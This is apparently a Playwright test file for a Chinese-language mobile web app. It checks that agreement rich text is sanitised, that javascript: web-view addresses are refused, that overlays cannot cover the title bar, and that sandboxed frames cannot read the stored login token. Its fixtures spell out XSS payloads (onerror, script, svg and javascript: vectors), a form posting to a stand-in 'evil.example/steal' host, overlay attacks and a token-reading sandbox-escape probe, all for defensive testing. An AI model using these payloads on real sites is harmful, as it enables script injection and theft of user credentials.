/*
 * Drives the agreement page and the pages that hold an iframe, and checks that markup from the
 * service or an address from storage cannot act on the app around it. Where a test needs
 * particular content, it registers a route handler first and navigates second, so that the page's
 * own request meets the canned answer. Script that did run would leave a number in window.__hit or
 * open a dialog, and the tests look for those traces at the end. The web view's address travels
 * through localStorage as JSON, so it is written from a page of the app, whose origin owns that
 * storage.
 */
import { expect, test } from '@playwright/test'

test('an agreement opens with its title and the service text drawn as rich text', async ({ page }) => {
  await page.goto('/#/pages/xieyi/xieyi?id=2')
  const agreement = page.locator('[data-route="pages/xieyi/xieyi"]')
  await expect(agreement.locator('.van-nav-bar__title')).toHaveText('隐私政策')
  await expect(agreement.locator('.rich-text h3')).toHaveText('Orvanta隐私政策')
  await expect(agreement.locator('.rich-text p strong').first()).toHaveText('一、我们收集的信息')
})

test('a hostile agreement text is drawn harmlessly: nothing of it runs, the text itself stays', async ({ page }) => {
  const dialogs: string[] = []
  // With a dialog listener registered, Playwright no longer dismisses dialogs by itself, so the
  // handler has to do it or the page would stay blocked.
  page.on('dialog', (d) => {
    dialogs.push(d.message())
    void d.dismiss()
  })
  // The script-bearing fragments set __hit to different numbers, so a failing check prints a clue
  // to which one ran: 3 points to the script inside the svg, 5 to the link. The last image is
  // harmless and has to survive, which shows that the text is filtered and not simply dropped.
  const hostile =
    '<p>第一条<br>会员须知</p>' +
    '<img src="x" onerror="window.__hit=1;alert(1)">' +
    '<script>window.__hit=2</script>' +
    '<svg><script>window.__hit=3</script></svg>' +
    '<iframe src="javascript:parent.__hit=4"></iframe>' +
    '<form action="https://evil.example/steal"><input name="p"><button>提交</button></form>' +
    '<a class="bad" href="javascript:window.__hit=5">点我</a>' +
    '<div style="position:fixed;inset:0;background:url(https://evil.example/t.png)">盖住</div>' +
    '<img class="ok" src="data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==">'
  await page.route('**/api/system/xieyi', (route) =>
    route.fulfill({ json: { code: '10000', info: '成功', data: hostile } }),
  )
  await page.goto('/#/pages/xieyi/xieyi?id=1')
  const text = page.locator('[data-route="pages/xieyi/xieyi"] .rich-text')
  // The line break adds no characters to the compared text, so both halves read as one string here
  // and the next check counts the break itself.
  await expect(text.locator('p')).toHaveText('第一条会员须知')
  await expect(text.locator('br')).toHaveCount(1)
  // An image whose source had been removed would report a width of 0, so 1 proves that the inline
  // picture was kept and decoded.
  await expect(text.locator('img.ok')).toHaveJSProperty('naturalWidth', 1)
  // The covering block is caught by its style, not by its tag: the div may stay as long as the
  // fixed positioning is gone.
  await expect(text.locator('script, iframe, form, input, svg, [onerror], [style*="fixed"]')).toHaveCount(0)
  const before = page.url()
  // the tap has gone through every handler, and a task has run after it, when this settles
  const tapped = page.evaluate(
    () => new Promise((r) => window.addEventListener('click', () => setTimeout(r, 0), { once: true })),
  )
  // The promise above is left pending on purpose: only a click settles it, so awaiting it before
  // this line would never end.
  await text.locator('a.bad').click()
  await tapped
  expect(page.url()).toBe(before)
  expect(await page.evaluate(() => (window as { __hit?: number }).__hit)).toBeUndefined()
  expect(dialogs).toEqual([])
})

test('the web view loads a stored web address once, and a stored script address not at all', async ({ page }) => {
  await page.route('https://m.example.com/**', (route) =>
    route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<p id="hello">活动页</p>' }),
  )
  // Any page of the app will do here; it only has to be open so that the next line writes to the
  // app's localStorage.
  await page.goto('/#/pages/jidi/jidi')
  await page.evaluate(() => localStorage.setItem('webviewUrl', JSON.stringify('https://m.example.com/act')))
  await page.goto('/#/pages/my/webview')
  await expect(page.frameLocator('[data-route="pages/my/webview"] iframe').locator('#hello')).toHaveText('活动页')
  // The address is gone from storage once the frame has loaded, so a later visit does not find it
  // again. This read is not retried, which is why it follows the wait for the frame's content.
  expect(await page.evaluate(() => localStorage.getItem('webviewUrl'))).toBeNull()

  await page.evaluate(() => localStorage.setItem('webviewUrl', JSON.stringify('javascript:parent.__hit=1')))
  // The URL is already that of the web view and writing to storage redraws nothing, so a reload is
  // what makes the page read the new address.
  await page.reload()
  // The page must be on screen first; otherwise a count of zero frames would also hold before
  // anything was drawn.
  await expect(page.locator('[data-route="pages/my/webview"]')).toBeVisible()
  await expect(page.locator('[data-route="pages/my/webview"] iframe')).toHaveCount(0)
  expect(await page.evaluate(() => (window as { __hit?: number }).__hit)).toBeUndefined()
})

test('customer service shows the web chat page of the web host', async ({ page, baseURL }) => {
  await page.goto('/#/pages/kefulala/kefulala')
  const service = page.locator('[data-route="pages/kefulala/kefulala"]')
  await expect(service.locator('.van-nav-bar__title')).toHaveText('客服系统')
  await expect(service.locator('iframe')).toHaveAttribute('src', new URL('/chat.html', baseURL).href)
})

test('an agreement text cannot lay itself over the title bar: the back arrow stays the one tapped', async ({ page }) => {
  // Two ways of covering the bar: a block taken out of the flow and 3000px high, and a paragraph
  // in the flow pulled up by 400px. Both carry a huge z-index, so they lose only if the text is
  // confined to its own area.
  const cover =
    '<p>第一条</p>' +
    '<div style="position:absolute;top:0;left:0;width:100%;height:3000px;z-index:99999;background:#fff">盖住</div>' +
    '<p style="position:relative;top:-400px;z-index:99999;height:400px;background:#fff">也盖住</p>'
  await page.route('**/api/system/xieyi', (route) =>
    route.fulfill({ json: { code: '10000', info: '成功', data: cover } }),
  )
  await page.goto('/#/pages/xieyi/xieyi?id=1')
  const agreement = page.locator('[data-route="pages/xieyi/xieyi"]')
  await expect(agreement.locator('.rich-text')).toContainText('盖住')
  const arrow = agreement.locator('.van-nav-bar__left')
  const box = (await arrow.boundingBox())!
  // The hit test takes viewport coordinates, as boundingBox gives them: a box at x 16 and 20 wide
  // is probed at x 26. Climbing with closest lets an icon inside the bar count as the bar.
  const onTop = await page.evaluate(
    ([x, y]) => !!document.elementFromPoint(x, y)?.closest('.van-nav-bar'),
    [box.x + box.width / 2, box.y + box.height / 2],
  )
  expect(onTop).toBe(true)
  await arrow.click()
  await expect(agreement).toBeHidden()
})

test.describe('a page in the web view on the app’s own origin cannot reach the app’s storage', () => {
  // tries the app's storage from inside the frame, directly, through its parent and by lifting
  // its own sandbox, and writes what it found
  const PROBE = `<!doctype html><meta charset="utf-8"><p id="found">…</p><script>
    const tries = []
    const read = (name, f) => { try { tries.push(name + ':' + f()) } catch (e) { tries.push(name + ':blocked') } }
    read('own', () => localStorage.getItem('token'))
    read('parent', () => parent.localStorage.getItem('token'))
    read('lifted', () => { parent.document.querySelector('iframe').removeAttribute('sandbox'); return 'removed' })
    document.getElementById('found').textContent = tries.join(' ')
  </script>`
  // The third entry is the path at which the probe page is served. The chat page asks for its own
  // address, while the web view takes the one stored below.
  for (const [name, route, prepare] of [
    ['the customer-service chat', 'pages/kefulala/kefulala', '/chat.html'],
    ['the web-view page with a stored address of the app’s origin', 'pages/my/webview', '/probe.html'],
  ] as const) {
    test(name, async ({ page, baseURL }) => {
      await page.route(`**${prepare}`, (r) => r.fulfill({ contentType: 'text/html; charset=utf-8', body: PROBE }))
      await page.goto('/#/pages/jidi/jidi')
      await page.evaluate((address) => {
        // With a token in place, a frame that could read the storage would print its value instead
        // of "blocked".
        localStorage.setItem('token', JSON.stringify('member-token'))
        localStorage.setItem('webviewUrl', JSON.stringify(address))
      }, new URL('/probe.html', baseURL).href)
      await page.goto(`/#/${route}`)
      const found = page.frameLocator(`[data-route="${route}"] iframe`).locator('#found')
      // The text starts as a placeholder, so this also proves that scripts do run inside the
      // frame. The three attempts are caught one by one, so a refusal of the first does not hide
      // the outcome of the others.
      await expect(found).toHaveText('own:blocked parent:blocked lifted:blocked')
    })
  }
})
